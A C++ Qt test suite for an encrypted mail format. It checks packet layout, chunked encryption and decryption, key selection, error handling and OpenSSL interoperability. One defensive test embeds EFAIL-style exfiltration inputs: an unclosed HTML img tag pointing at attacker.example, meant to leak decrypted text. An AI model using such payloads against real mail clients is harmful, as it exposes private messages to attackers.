#include "../fuzz/DecryptorCheck.h"
#include "Encryptor.h"
#include "MimeDecryptor.h"
#include "MimeEncryptor.h"
#include "OpenSslTool.h"
#include "TestEnv.h"
#include "TestKeys.h"

#include <QCryptographicHash>
#include <QFile>
#include <QRandomGenerator>
#include <QtTest>

#include <openssl/bio.h>
#include <openssl/bn.h>
#include <openssl/core_names.h>
#include <openssl/evp.h>
#include <openssl/param_build.h>
#include <openssl/pem.h>

namespace {

const QByteArray Header("X-Norvane-Encrypted: True\r\n"
                        "X-Norvane-Enc-Version: 1.0\r\n"
                        "Content-Type: text/plain\r\n"
                        "Subject: This message is encrypted\r\n"
                        "\r\n");

struct TestKey
{
    QByteArray privatePem; // traditional "BEGIN RSA PRIVATE KEY"
    QByteArray publicPem; // X.509 SubjectPublicKeyInfo
};

QByteArray bioText(BIO *bio)
{
    char *data = nullptr;
    const long length = BIO_get_mem_data(bio, &data);
    return QByteArray(data, int(length));
}

TestKey makeKey(int bits, const char *passphrase = nullptr)
{
    TestKey key;
    EVP_PKEY *pkey = EVP_RSA_gen(bits);
    BIO *privateBio = BIO_new(BIO_s_mem());
    BIO *publicBio = BIO_new(BIO_s_mem());
    if (passphrase)
        PEM_write_bio_PrivateKey_traditional(
            privateBio, pkey, EVP_aes_128_cbc(), nullptr, 0, nullptr, const_cast<char *>(passphrase));
    else
        PEM_write_bio_PrivateKey_traditional(privateBio, pkey, nullptr, nullptr, 0, nullptr, nullptr);
    PEM_write_bio_PUBKEY(publicBio, pkey);
    key.privatePem = bioText(privateBio);
    key.publicPem = bioText(publicBio);
    BIO_free(privateBio);
    BIO_free(publicBio);
    EVP_PKEY_free(pkey);
    return key;
}

QByteArray sampleText(int length, quint32 seed = 11)
{
    QByteArray text(length, Qt::Uninitialized);
    QRandomGenerator generator(seed);
    for (int i = 0; i < length; ++i)
        text[i] = char(generator.bounded(256));
    return text;
}

// Feeds the plaintext in the given chunk sizes (cycled), then the closing empty chunk.
QByteArray encryptInChunks(MimeEncryptor &encryptor, const QByteArray &plain, const QList<int> &chunks)
{
    QByteArray out;
    int pos = 0;
    for (int i = 0; pos < plain.size(); ++i) {
        const int size = chunks.isEmpty() ? plain.size() : chunks.at(i % chunks.size());
        out += encryptor.encrypt(plain.mid(pos, size), false);
        pos += size;
    }
    out += encryptor.encrypt(QByteArray(), true);
    return out;
}

QByteArray decryptInChunks(MimeDecryptor &decryptor, const QByteArray &text, int chunk, bool *allOk = nullptr)
{
    QByteArray out;
    if (allOk)
        *allOk = true;
    for (int pos = 0; pos < text.size(); pos += chunk) {
        bool ok = false;
        out += decryptor.decrypt(text.mid(pos, chunk), &ok);
        if (allOk && !ok)
            *allOk = false;
    }
    return out;
}

// The text a writer must produce for a packet stream: header, 72-column
// base64 lines, and an empty line when the last line is full (or there is none).
QByteArray expectedText(const QByteArray &packets)
{
    const QByteArray encoded = packets.toBase64();
    QByteArray text = Header;
    for (int pos = 0; pos < encoded.size(); pos += 72)
        text += encoded.mid(pos, 72) + "\r\n";
    if (encoded.size() % 72 == 0)
        text += "\r\n";
    return text;
}

QByteArray packetsOf(const QByteArray &text)
{
    if (!text.startsWith(Header))
        return QByteArray();
    QByteArray body = text.mid(Header.size());
    body.replace("\r\n", "");
    return QByteArray::fromBase64(body);
}

struct Packet
{
    int type;
    int version;
    int length;
    QByteArray payload;
};

QList<Packet> parsePackets(const QByteArray &stream)
{
    QList<Packet> packets;
    int pos = 0;
    while (pos + 4 <= stream.size()) {
        const auto *bytes = reinterpret_cast<const unsigned char *>(stream.constData()) + pos;
        const int length = (bytes[2] << 8) | bytes[3];
        if (length < 4 || pos + length > stream.size())
            break;
        packets.append({ bytes[0], bytes[1], length, stream.mid(pos + 4, length - 4) });
        pos += length;
    }
    return packets;
}

QByteArray packet(int type, const QByteArray &payload)
{
    QByteArray out;
    Encryptor::appendPacket(out, quint8(type), payload);
    return out;
}

QByteArray wrapStream(const QByteArray &stream)
{
    return expectedText(stream);
}

QString writeTemp(const QString &name, const QByteArray &bytes)
{
    const QString path = TestEnv::freshDir(QStringLiteral("msg")) + QLatin1Char('/') + name;
    QFile file(path);
    file.open(QIODevice::WriteOnly);
    file.write(bytes);
    return path;
}

} // namespace

class TestMessageFormat : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void emptyPlaintext_data();
    void emptyPlaintext();
    void fullPieceWith4096BitKey();
    void feedingRule_data();
    void feedingRule();
    void roundTripAnyChunking_data();
    void roundTripAnyChunking();
    void everySplitOffset();
    void appendingCallsGiveTheSameText_data();
    void appendingCallsGiveTheSameText();
    void linesBeforeMarkerPassThrough_data();
    void linesBeforeMarkerPassThrough();
    void markerOnlyInsideOuterHeader_data();
    void markerOnlyInsideOuterHeader();
    void headerOnlyTextComesBackWhole();
    void fuzzFindingsReadTheSameInPieces_data();
    void fuzzFindingsReadTheSameInPieces();
    void keySelection_data();
    void keySelection();
    void wrongKeyWithValidPaddingIsPassedOver();
    void failures_data();
    void failures();
    void unknownPacketAfterKeyIsDropped();
    void openSslToolOpensPackets();
    void keyLoading();
    void plaintextWaitsForSessionKey();
    void recipientWithoutKeyPacketIsSkipped();
    void noRecipientKeyPacketFailsTheText();

private:
    TestKey m_key4096;
    TestKey m_keyA;
    TestKey m_keyB;
};

void TestMessageFormat::initTestCase()
{
    // Generated once per run; only the packet-length checks need 4096 bits.
    m_key4096 = makeKey(4096);
    m_keyA = makeKey(2048);
    m_keyB = makeKey(2048);
    QVERIFY(m_key4096.privatePem.startsWith("-----BEGIN RSA PRIVATE KEY-----"));
    QVERIFY(m_keyA.publicPem.startsWith("-----BEGIN PUBLIC KEY-----"));
}

void TestMessageFormat::emptyPlaintext_data()
{
    QTest::addColumn<bool>("withKey");
    QTest::newRow("session key only") << false;
    QTest::newRow("with a recipient key: no key packet either") << true;
}

void TestMessageFormat::emptyPlaintext()
{
    QFETCH(bool, withKey);
    MimeEncryptor encryptor;
    if (withKey)
        QVERIFY(encryptor.addPublicKey(m_keyA.publicPem));
    else
        encryptor.generateSessionKey();
    QCOMPARE(encryptor.encrypt(QByteArray(), true), Header + "\r\n");
}

void TestMessageFormat::fullPieceWith4096BitKey()
{
    MimeEncryptor encryptor;
    QVERIFY(encryptor.addPublicKey(m_key4096.publicPem));
    const QByteArray plain = sampleText(1024);
    const QByteArray first = encryptor.encrypt(plain, false);
    const QByteArray second = encryptor.encrypt(QByteArray(), true);

    const QByteArray packets = packetsOf(first + second);
    QCOMPARE(packets.size(), 1580);
    QCOMPARE(first + second, expectedText(packets));
    // The first call holds back the 2 bytes beyond the last multiple of 3.
    QVERIFY(!first.endsWith("\r\n"));
    QCOMPARE(packetsOf(first + "\r\n"), packets.left(1578));
    QCOMPARE(second, packets.right(2).toBase64() + "\r\n");
    QVERIFY(second.endsWith("=\r\n"));

    const QList<Packet> parsed = parsePackets(packets);
    QCOMPARE(parsed.size(), 2);
    QCOMPARE(parsed[0].type, 0x11);
    QCOMPARE(parsed[0].version, 0x01);
    QCOMPARE(parsed[0].length, 536);
    QCOMPARE(parsed[1].type, 0x12);
    QCOMPARE(parsed[1].version, 0x01);
    QCOMPARE(parsed[1].length, 1044);
    const QByteArray sessionKey = QByteArray::fromHex(encryptor.sessionKeyHex());
    QCOMPARE(parsed[0].payload.left(20), QCryptographicHash::hash(sessionKey, QCryptographicHash::Sha1));

    MimeDecryptor decryptor;
    QVERIFY(decryptor.addPrivateKey(m_key4096.privatePem));
    QCOMPARE(decryptInChunks(decryptor, first + second, 1 << 20), plain);
}

void TestMessageFormat::feedingRule_data()
{
    QTest::addColumn<QList<int>>("chunks");
    QTest::addColumn<int>("length");
    QTest::addColumn<QList<int>>("pieces"); // plaintext bytes per data packet
    QTest::newRow("1000 then 30: 1024 and 6") << QList<int> { 1000, 30 } << 1030 << QList<int> { 1024, 6 };
    QTest::newRow("1024 at once") << QList<int> { 1024 } << 1024 << QList<int> { 1024 };
    QTest::newRow("short text waits for the last call") << QList<int> { 10, 10 } << 20 << QList<int> { 20 };
    QTest::newRow("3000 at once") << QList<int> { 3000 } << 3000 << QList<int> { 1024, 1024, 952 };
    QTest::newRow("lines of 100: a short packet each time 1024 is passed")
        << QList<int> { 100 } << 2100 << QList<int> { 1024, 76, 1000 };
    QTest::newRow("304 bytes: base64 fills its last line") << QList<int> { 304 } << 304 << QList<int> { 304 };
}

void TestMessageFormat::feedingRule()
{
    QFETCH(QList<int>, chunks);
    QFETCH(int, length);
    QFETCH(QList<int>, pieces);
    MimeEncryptor encryptor;
    encryptor.generateSessionKey();
    const QByteArray plain = sampleText(length);
    const QByteArray text = encryptInChunks(encryptor, plain, chunks);
    const QByteArray packets = packetsOf(text);
    QCOMPARE(text, expectedText(packets));
    if (length == 304)
        QVERIFY(text.endsWith("\r\n\r\n"));

    const QList<Packet> parsed = parsePackets(packets);
    QCOMPARE(parsed.size(), pieces.size());
    for (int i = 0; i < parsed.size(); ++i) {
        QCOMPARE(parsed[i].type, 0x12);
        QCOMPARE(parsed[i].length, 4 + 16 * (pieces[i] / 16 + 1));
    }

    // Nothing comes out before the buffer reaches 1024 bytes.
    MimeEncryptor partial;
    partial.generateSessionKey();
    if (chunks.first() < 1024 && chunks.first() < length)
        QVERIFY(partial.encrypt(plain.left(chunks.first()), false).isEmpty());
}

void TestMessageFormat::roundTripAnyChunking_data()
{
    QTest::addColumn<int>("length");
    QTest::addColumn<QList<int>>("chunks");
    QTest::addColumn<int>("readChunk");
    QTest::newRow("1024 in one, read whole") << 1024 << QList<int> { 1024 } << (1 << 20);
    QTest::newRow("1000+30, read by 1 byte") << 1030 << QList<int> { 1000, 30 } << 1;
    QTest::newRow("lines of 77, read by 819200") << 50000 << QList<int> { 77 } << 819200;
    QTest::newRow("odd chunks, odd reads") << 9000 << QList<int> { 1, 2, 1500, 3 } << 97;
    QTest::newRow("one byte") << 1 << QList<int> { 1 } << 5;
    QTest::newRow("large chunks") << 300000 << QList<int> { 65536 } << 4096;
}

void TestMessageFormat::roundTripAnyChunking()
{
    QFETCH(int, length);
    QFETCH(QList<int>, chunks);
    QFETCH(int, readChunk);
    const QByteArray plain = sampleText(length);
    MimeEncryptor encryptor;
    QVERIFY(encryptor.addPublicKey(m_keyA.publicPem));
    const QByteArray text = encryptInChunks(encryptor, plain, chunks);
    QCOMPARE(text, expectedText(packetsOf(text)));

    MimeDecryptor decryptor;
    QVERIFY(decryptor.addPrivateKey(m_keyA.privatePem));
    bool ok = false;
    QCOMPARE(decryptInChunks(decryptor, text, readChunk, &ok), plain);
    QVERIFY(ok);
    QCOMPARE(decryptor.error(), 0);
}

void TestMessageFormat::everySplitOffset()
{
    const QByteArray plain("Subject: hi\r\n\r\nA short body.\r\n");
    MimeEncryptor reference;
    QVERIFY(reference.addPublicKey(m_keyA.publicPem));
    const QByteArray text = encryptInChunks(reference, plain, {});

    for (int split = 0; split <= plain.size(); ++split) {
        MimeEncryptor encryptor;
        QVERIFY(encryptor.addPublicKey(m_keyA.publicPem));
        const QByteArray splitText = encryptInChunks(encryptor, plain, { split, int(plain.size()) });
        MimeDecryptor decryptor;
        QVERIFY(decryptor.addPrivateKey(m_keyA.privatePem));
        QCOMPARE(decryptInChunks(decryptor, splitText, 1 << 20), plain);
    }
    for (int split = 1; split < text.size(); ++split) {
        MimeDecryptor decryptor;
        QVERIFY(decryptor.addPrivateKey(m_keyA.privatePem));
        bool ok1 = false;
        bool ok2 = false;
        QByteArray out = decryptor.decrypt(text.left(split), &ok1);
        out += decryptor.decrypt(text.mid(split), &ok2);
        QVERIFY2(out == plain && ok1 && ok2, qPrintable(QStringLiteral("split at %1").arg(split)));
    }
}

void TestMessageFormat::appendingCallsGiveTheSameText_data()
{
    QTest::addColumn<int>("length");
    QTest::addColumn<int>("chunk");
    QTest::addColumn<int>("readChunk");
    QTest::newRow("lines of 77, reads of 819200") << 200000 << 77 << 819200;
    QTest::newRow("chunks of 64 KiB, reads of 1000") << 300000 << 65536 << 1000;
    QTest::newRow("one short piece, reads of 3") << 10 << 10 << 3;
}

void TestMessageFormat::appendingCallsGiveTheSameText()
{
    // The appending calls write behind what the caller's buffer already holds
    // and cut the same packets as the calls that return the text.
    QFETCH(int, length);
    QFETCH(int, chunk);
    QFETCH(int, readChunk);
    const QByteArray plain = sampleText(length);
    MimeEncryptor returning;
    QVERIFY(returning.addPublicKey(m_keyA.publicPem));
    const QByteArray reference = encryptInChunks(returning, plain, { chunk });

    MimeEncryptor appending;
    QVERIFY(appending.addPublicKey(m_keyA.publicPem));
    const QByteArray earlier("earlier bytes\r\n");
    QByteArray text = earlier;
    for (int pos = 0; pos < plain.size(); pos += chunk)
        appending.encrypt(plain.constData() + pos, qMin(chunk, plain.size() - pos), false, &text);
    appending.encrypt(nullptr, 0, true, &text);
    QVERIFY(text.startsWith(earlier));
    text.remove(0, earlier.size());
    QCOMPARE(text, expectedText(packetsOf(text)));
    QCOMPARE(text.size(), reference.size());
    QList<int> lengths;
    QList<int> referenceLengths;
    for (const Packet &packet : parsePackets(packetsOf(text)))
        lengths << packet.length;
    for (const Packet &packet : parsePackets(packetsOf(reference)))
        referenceLengths << packet.length;
    QCOMPARE(lengths, referenceLengths);

    MimeDecryptor decryptor;
    QVERIFY(decryptor.addPrivateKey(m_keyA.privatePem));
    QByteArray back = earlier;
    bool allOk = true;
    for (int pos = 0; pos < text.size(); pos += readChunk) {
        bool ok = false;
        decryptor.decrypt(text.constData() + pos, qMin(readChunk, text.size() - pos), &back, &ok);
        allOk = allOk && ok;
    }
    QVERIFY(allOk);
    QCOMPARE(back, earlier + plain);
}

void TestMessageFormat::linesBeforeMarkerPassThrough_data()
{
    QTest::addColumn<QByteArray>("marker");
    QTest::addColumn<bool>("recognised");
    QTest::newRow("as written") << QByteArray("X-Norvane-Encrypted: True\r\n") << true;
    QTest::newRow("capitals and blanks after the colon") << QByteArray("X-Norvane-Encrypted:    TRUE  \r\n") << true;
    QTest::newRow("line feed only") << QByteArray("X-Norvane-Encrypted: true\n") << true;
    QTest::newRow("value false is an ordinary line") << QByteArray("X-Norvane-Encrypted: false\r\n") << false;
    QTest::newRow("lower-case name is an ordinary line") << QByteArray("x-norvane-encrypted: true\r\n") << false;
    QTest::newRow("other value is an ordinary line") << QByteArray("X-Norvane-Encrypted: yes\r\n") << false;
}

void TestMessageFormat::linesBeforeMarkerPassThrough()
{
    QFETCH(QByteArray, marker);
    QFETCH(bool, recognised);
    const QByteArray plain("From: a@example.org\r\n\r\nhello\r\n");
    MimeEncryptor encryptor;
    QVERIFY(encryptor.addPublicKey(m_keyA.publicPem));
    QByteArray encrypted = encryptInChunks(encryptor, plain, {});
    encrypted.replace(0, encrypted.indexOf('\n') + 1, marker);
    const QByteArray outer("Received: from relay\r\nReturn-Path: <a@example.org>\r\n");
    const QByteArray text = outer + encrypted + "trailing line without a line feed";

    MimeDecryptor decryptor;
    QVERIFY(decryptor.addPrivateKey(m_keyA.privatePem));
    const QByteArray out = decryptInChunks(decryptor, text, 50);
    if (recognised)
        QCOMPARE(out, outer + plain);
    else
        QCOMPARE(out, outer + encrypted);
    QCOMPARE(decryptor.error(), 0);
}

// The marker makes a wrapper only inside the outer header block, and outer
// fields that say how a body reads never govern the decrypted text: no
// decrypted byte ever lands inside a sender's own markup.
void TestMessageFormat::markerOnlyInsideOuterHeader_data()
{
    QTest::addColumn<QByteArray>("before"); // received text in front of the wrapper
    QTest::addColumn<QByteArray>("kept"); // what goes before the plaintext; null: read as not encrypted

    QTest::newRow("HTML body before the marker")
        << QByteArray("From: eve@attacker.example\r\nContent-Type: text/html\r\n\r\n"
                      "<html><body><img src=\"http://attacker.example/?\r\n")
        << QByteArray();
    QTest::newRow("marker after an empty line")
        << QByteArray("Received: from relay\r\nSubject: hello\r\n\r\n") << QByteArray();
    QTest::newRow("marker after a line that is no header line")
        << QByteArray("Received: from relay\r\n<img src=\"http://attacker.example/?\r\n") << QByteArray();
    QTest::newRow("marker as the first body line of an empty header") << QByteArray("\r\n") << QByteArray();
    QTest::newRow("outer Content-Type multipart with a boundary before the marker")
        << QByteArray("Received: from relay\r\nContent-Type: multipart/mixed;\r\n\tboundary=\"evil\"\r\n"
                      "MIME-Version: 1.0\r\nReturn-Path: <eve@attacker.example>\r\n"
                      "content-transfer-encoding: quoted-printable\r\n")
        << QByteArray("Received: from relay\r\nReturn-Path: <eve@attacker.example>\r\n");
    QTest::newRow("trace lines before the marker pass")
        << QByteArray("Return-Path: <alice@example.org>\r\nReceived: from a\r\n by b\r\n")
        << QByteArray("Return-Path: <alice@example.org>\r\nReceived: from a\r\n by b\r\n");
}

void TestMessageFormat::markerOnlyInsideOuterHeader()
{
    QFETCH(QByteArray, before);
    QFETCH(QByteArray, kept);
    const QByteArray plain("From: alice@example.org\r\nContent-Type: text/plain\r\n\r\nsecret plaintext\r\n");
    MimeEncryptor encryptor;
    QVERIFY(encryptor.addPublicKey(m_keyA.publicPem));
    const QByteArray encrypted = encryptInChunks(encryptor, plain, {});
    // The sender's markup closes after the wrapper, as an exfiltrating message would.
    const QByteArray text = before + encrypted + (kept.isNull() ? "\">\r\n" : "");

    for (const int chunk : { 7, 1 << 20 }) {
        MimeDecryptor decryptor;
        QVERIFY(decryptor.addPrivateKey(m_keyA.privatePem));
        bool ok = false;
        QByteArray out = decryptInChunks(decryptor, text, chunk, &ok);
        out += decryptor.finish();
        QVERIFY(ok);
        QCOMPARE(decryptor.error(), 0);
        if (kept.isNull()) {
            QCOMPARE(out, text);
            QVERIFY(!out.contains("secret plaintext"));
        } else {
            QCOMPARE(out, kept + plain);
        }
    }

    // The legitimate message of the same key, with the server's trace lines.
    const QByteArray trace("Return-Path: <alice@example.org>\r\nReceived: from hb\r\n");
    MimeDecryptor decryptor;
    QVERIFY(decryptor.addPrivateKey(m_keyA.privatePem));
    QByteArray legitimate = decryptInChunks(decryptor, trace + encrypted, 13);
    legitimate += decryptor.finish();
    QCOMPARE(legitimate, trace + plain);
}

// A received text that is all header, content fields included, and ends
// without an empty line loses nothing.
void TestMessageFormat::headerOnlyTextComesBackWhole()
{
    const QByteArray text("Subject: no body\r\nMIME-Version: 1.0\r\nContent-Type: text/plain\r\nX-Other: 1\r\n");
    MimeDecryptor decryptor;
    QVERIFY(decryptor.addPrivateKey(m_keyA.privatePem));
    QByteArray out = decryptInChunks(decryptor, text, 5);
    QCOMPARE(out, QByteArray("Subject: no body\r\n"));
    out += decryptor.finish();
    QCOMPARE(out, text);
    QCOMPARE(decryptor.finish(), QByteArray());
}

// Inputs the fuzzer found (first byte: the size of the pieces), read with
// its fixed key: whole and in pieces they give the same text.
void TestMessageFormat::fuzzFindingsReadTheSameInPieces_data()
{
    QTest::addColumn<QByteArray>("input");
    const QDir dir(TestEnv::dataDir() + QStringLiteral("/fuzz-findings/mimedecryptor"));
    for (const QString &name : dir.entryList(QDir::Files, QDir::Name)) {
        QFile file(dir.filePath(name));
        QVERIFY(file.open(QIODevice::ReadOnly));
        QTest::newRow(qPrintable(name)) << file.readAll();
    }
}

void TestMessageFormat::fuzzFindingsReadTheSameInPieces()
{
    QFETCH(QByteArray, input);
    QFile key(TestEnv::dataDir() + QStringLiteral("/fuzz-mimedecryptor.pem"));
    QVERIFY(key.open(QIODevice::ReadOnly));
    QVERIFY(FuzzChecks::decryptorReadsSameInPieces(input, key.readAll()));
}

void TestMessageFormat::keySelection_data()
{
    QTest::addColumn<QByteArrayList>("recipients"); // public keys of the message
    QTest::addColumn<QByteArrayList>("privateKeys"); // keys of the reader, in order
    QTest::newRow("another recipient's key packet first is skipped")
        << QByteArrayList { m_keyB.publicPem, m_keyA.publicPem } << QByteArrayList { m_keyA.privatePem };
    QTest::newRow("the right private key is second of two")
        << QByteArrayList { m_keyA.publicPem } << QByteArrayList { m_keyB.privatePem, m_keyA.privatePem };
    QTest::newRow("two recipients, either key reads")
        << QByteArrayList { m_keyA.publicPem, m_keyB.publicPem } << QByteArrayList { m_keyB.privatePem };
}

void TestMessageFormat::keySelection()
{
    QFETCH(QByteArrayList, recipients);
    QFETCH(QByteArrayList, privateKeys);
    const QByteArray plain = sampleText(2500);
    MimeEncryptor encryptor;
    for (const QByteArray &pem : recipients)
        QVERIFY(encryptor.addPublicKey(pem));
    const QByteArray text = encryptInChunks(encryptor, plain, { 700 });
    const QList<Packet> parsed = parsePackets(packetsOf(text));
    for (int i = 0; i < recipients.size(); ++i)
        QCOMPARE(parsed[i].type, 0x11);
    QCOMPARE(parsed[recipients.size()].type, 0x12);

    MimeDecryptor decryptor;
    for (const QByteArray &pem : privateKeys)
        QVERIFY(decryptor.addPrivateKey(pem));
    bool ok = false;
    QCOMPARE(decryptInChunks(decryptor, text, 300, &ok), plain);
    QVERIFY(ok);
    QCOMPARE(decryptor.error(), 0);
}

void TestMessageFormat::wrongKeyWithValidPaddingIsPassedOver()
{
    // Fixture: two 1024-bit keys and a message whose key packet the first key
    // "decrypts" with valid PKCS#1 v1.5 padding into 72 wrong bytes (found by
    // trying random paddings); only the second key gives the session key.
    auto read = [](const QString &name) {
        QFile file(TestEnv::dataDir() + QStringLiteral("/key-packet-opened-by-wrong-key.") + name);
        return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
    };
    const QByteArray text = read(QStringLiteral("txt"));
    QVERIFY(!text.isEmpty());
    MimeDecryptor decryptor;
    QVERIFY(decryptor.addPrivateKey(read(QStringLiteral("wrong.pem"))));
    QVERIFY(decryptor.addPrivateKey(read(QStringLiteral("right.pem"))));
    bool ok = false;
    QCOMPARE(decryptor.decrypt(text, &ok),
        QByteArray("Subject: fixture\r\n\r\nRead with the second of two private keys.\r\n"));
    QVERIFY(ok);
    QCOMPARE(decryptor.error(), 0);

    MimeDecryptor wrongOnly;
    QVERIFY(wrongOnly.addPrivateKey(read(QStringLiteral("wrong.pem"))));
    QVERIFY(wrongOnly.decrypt(text, &ok).isEmpty());
    QCOMPARE(wrongOnly.error(), 1);
}

void TestMessageFormat::failures_data()
{
    QTest::addColumn<QByteArray>("text");
    QTest::addColumn<bool>("withKey");
    QTest::addColumn<bool>("staysFailed"); // the offending packet stays: later chunks fail too
    const QByteArray plain = sampleText(3000);

    MimeEncryptor sessionOnly;
    sessionOnly.generateSessionKey();
    QTest::newRow("data packet before any key packet") << encryptInChunks(sessionOnly, plain, {}) << true << true;

    MimeEncryptor forB;
    QVERIFY(forB.addPublicKey(m_keyB.publicPem));
    const QByteArray textForB = encryptInChunks(forB, plain, {});
    QTest::newRow("no key packet opens") << textForB << true << true;
    QTest::newRow("no private key loaded") << textForB << false << true;

    QTest::newRow("packet length below 4")
        << wrapStream(QByteArray::fromHex("11010002") + QByteArray(600, 'a')) << true << true;

    MimeEncryptor forA;
    QVERIFY(forA.addPublicKey(m_keyA.publicPem));
    QByteArray stream = packetsOf(encryptInChunks(forA, plain, {}));
    // The last byte of the first data packet's second-to-last block: in CBC it
    // turns the final padding byte 0x10 into 0x11.
    const int damaged = 280 + 4 + 1023;
    stream[damaged] = char(stream.at(damaged) ^ 0x01);
    QTest::newRow("damaged data packet") << wrapStream(stream) << true << false;
}

void TestMessageFormat::failures()
{
    QFETCH(QByteArray, text);
    QFETCH(bool, withKey);
    QFETCH(bool, staysFailed);
    MimeDecryptor decryptor;
    if (withKey)
        QVERIFY(decryptor.addPrivateKey(m_keyA.privatePem));
    bool ok = true;
    const QByteArray out = decryptInChunks(decryptor, text, 400, &ok);
    QVERIFY(!ok);
    QCOMPARE(decryptor.error(), 1);
    QVERIFY(out.size() < 3000);
    if (staysFailed) {
        bool laterOk = true;
        QVERIFY(decryptor.decrypt(text.mid(Header.size()), &laterOk).isEmpty());
        QVERIFY(!laterOk);
    }
    QCOMPARE(decryptor.error(), 1);
}

void TestMessageFormat::unknownPacketAfterKeyIsDropped()
{
    Encryptor encryptor;
    QVERIFY(encryptor.addPublicKey(m_keyA.publicPem.constData()));
    const QByteArray first = encryptor.encrypt("hello", 5);
    const QByteArray second = encryptor.encrypt(" world", 6);
    const QList<Packet> parsed = parsePackets(first);
    QCOMPARE(parsed.size(), 2);
    QCOMPARE(parsed[0].length, 4 + 20 + 256);
    const QByteArray stream = first.left(parsed[0].length) + packet(0x33, "junk") + first.mid(parsed[0].length)
        + packet(0x11, QByteArray(276, 'k')) + second;

    MimeDecryptor decryptor;
    QVERIFY(decryptor.addPrivateKey(m_keyA.privatePem));
    bool ok = false;
    QCOMPARE(decryptInChunks(decryptor, wrapStream(stream), 1000, &ok), QByteArray("hello world"));
    QVERIFY(ok);
    QCOMPARE(decryptor.error(), 0);
}

void TestMessageFormat::openSslToolOpensPackets()
{
    MimeEncryptor encryptor;
    QVERIFY(encryptor.addPublicKey(m_key4096.publicPem));
    const QByteArray plain = sampleText(1500);
    const QByteArray text = encryptor.encrypt(plain, true);
    const QList<Packet> parsed = parsePackets(packetsOf(text));
    QCOMPARE(parsed.size(), 3);
    QCOMPARE(parsed[0].length, 536);
    QCOMPARE(parsed[1].length, 1044);
    QCOMPARE(parsed[2].length, 4 + 480);

    const QByteArray sessionKey = QByteArray::fromHex(encryptor.sessionKeyHex());
    QCOMPARE(encryptor.sessionKeyHex(), encryptor.sessionKeyHex().toLower());
    QCOMPARE(encryptor.sessionKeyHex().size(), 64);
    const QString keyFile = writeTemp(QStringLiteral("key.pem"), m_key4096.privatePem);
    const QString wrapped = writeTemp(QStringLiteral("wrapped.bin"), parsed[0].payload.mid(20));
    bool ok = false;
    const QByteArray opened = OpenSslTool::run(
        { QStringLiteral("pkeyutl"), QStringLiteral("-decrypt"), QStringLiteral("-inkey"), keyFile,
            QStringLiteral("-pkeyopt"), QStringLiteral("rsa_padding_mode:pkcs1"), QStringLiteral("-in"), wrapped },
        QByteArray(), &ok);
    QVERIFY(ok);
    QCOMPARE(opened, sessionKey);

    QByteArray iv = sessionKey.mid(16);
    std::reverse(iv.begin(), iv.end());
    QByteArray decrypted;
    for (int i = 1; i <= 2; ++i) {
        decrypted += OpenSslTool::run(
            { QStringLiteral("enc"), QStringLiteral("-d"), QStringLiteral("-aes-256-cbc"), QStringLiteral("-K"),
                QString::fromLatin1(sessionKey.toHex()), QStringLiteral("-iv"), QString::fromLatin1(iv.toHex()) },
            parsed[i].payload, &ok);
        QVERIFY(ok);
    }
    QCOMPARE(decrypted, plain);
}

void TestMessageFormat::keyLoading()
{
    MimeEncryptor encryptor;
    QVERIFY(!encryptor.hasSessionKey());
    QVERIFY(encryptor.sessionKeyHex().isEmpty());
    QVERIFY(encryptor.addPublicKey(m_keyA.publicPem));
    QVERIFY(!encryptor.addPublicKey("-----BEGIN PUBLIC KEY-----\nnot a key\n-----END PUBLIC KEY-----\n"));
    QVERIFY(!encryptor.addPublicKey(m_keyA.privatePem));
    QVERIFY(encryptor.addPublicKey(m_keyB.publicPem));
    QVERIFY(encryptor.hasSessionKey());
    const QList<Packet> parsed = parsePackets(packetsOf(encryptor.encrypt("x", true)));
    QCOMPARE(parsed.size(), 3); // two key packets for the two keys that loaded, one data packet

    MimeDecryptor decryptor;
    QVERIFY(!decryptor.addPrivateKey("garbage"));
    QVERIFY(!decryptor.addPrivateKey(m_keyA.publicPem));
    // A passphrase-protected key is refused at once, without asking for the passphrase.
    QVERIFY(!decryptor.addPrivateKey(makeKey(1024, "passphrase").privatePem));
}

void TestMessageFormat::plaintextWaitsForSessionKey()
{
    // Without a session key nothing is written and nothing is lost: the
    // plaintext stays buffered until a key exists.
    MimeEncryptor encryptor;
    const QByteArray plain = sampleText(1500);
    QVERIFY(encryptor.encrypt(plain, false).isEmpty());
    QVERIFY(encryptor.addPublicKey(m_keyA.publicPem));
    const QByteArray text = encryptor.encrypt(QByteArray(), true);
    MimeDecryptor decryptor;
    QVERIFY(decryptor.addPrivateKey(m_keyA.privatePem));
    QCOMPARE(decryptor.decrypt(text), plain);
}

void TestMessageFormat::recipientWithoutKeyPacketIsSkipped()
{
    // A key that loads but cannot wrap the session key gets no key packet; the
    // other recipients' packets and the data still come out.
    const QByteArray tiny = TestKeys::tinyPublicKey();
    QVERIFY(tiny.startsWith("-----BEGIN PUBLIC KEY-----"));
    MimeEncryptor encryptor;
    QVERIFY(encryptor.addPublicKey(tiny));
    QVERIFY(encryptor.addPublicKey(m_keyA.publicPem));
    const QByteArray plain = sampleText(2000);
    const QByteArray text = encryptInChunks(encryptor, plain, {});
    const QList<Packet> parsed = parsePackets(packetsOf(text));
    QCOMPARE(parsed.size(), 3);
    QCOMPARE(parsed[0].type, 0x11);
    QCOMPARE(parsed[0].length, 4 + 20 + 256);
    MimeDecryptor decryptor;
    QVERIFY(decryptor.addPrivateKey(m_keyA.privatePem));
    QCOMPARE(decryptor.decrypt(text), plain);
}

void TestMessageFormat::noRecipientKeyPacketFailsTheText()
{
    // Recipients are named but none of their keys can wrap the session key:
    // the text would be readable by nobody, so encryption reports failure.
    MimeEncryptor encryptor;
    QVERIFY(encryptor.addPublicKey(TestKeys::tinyPublicKey()));
    QVERIFY(encryptor.hasSessionKey());
    encryptor.encrypt(sampleText(2000), false);
    encryptor.encrypt(QByteArray(), true);
    QVERIFY(encryptor.failed());
    encryptor.reset();
    QVERIFY(!encryptor.failed());
}

QTEST_GUILESS_MAIN(TestMessageFormat)
#include "tst_messageformat.moc"
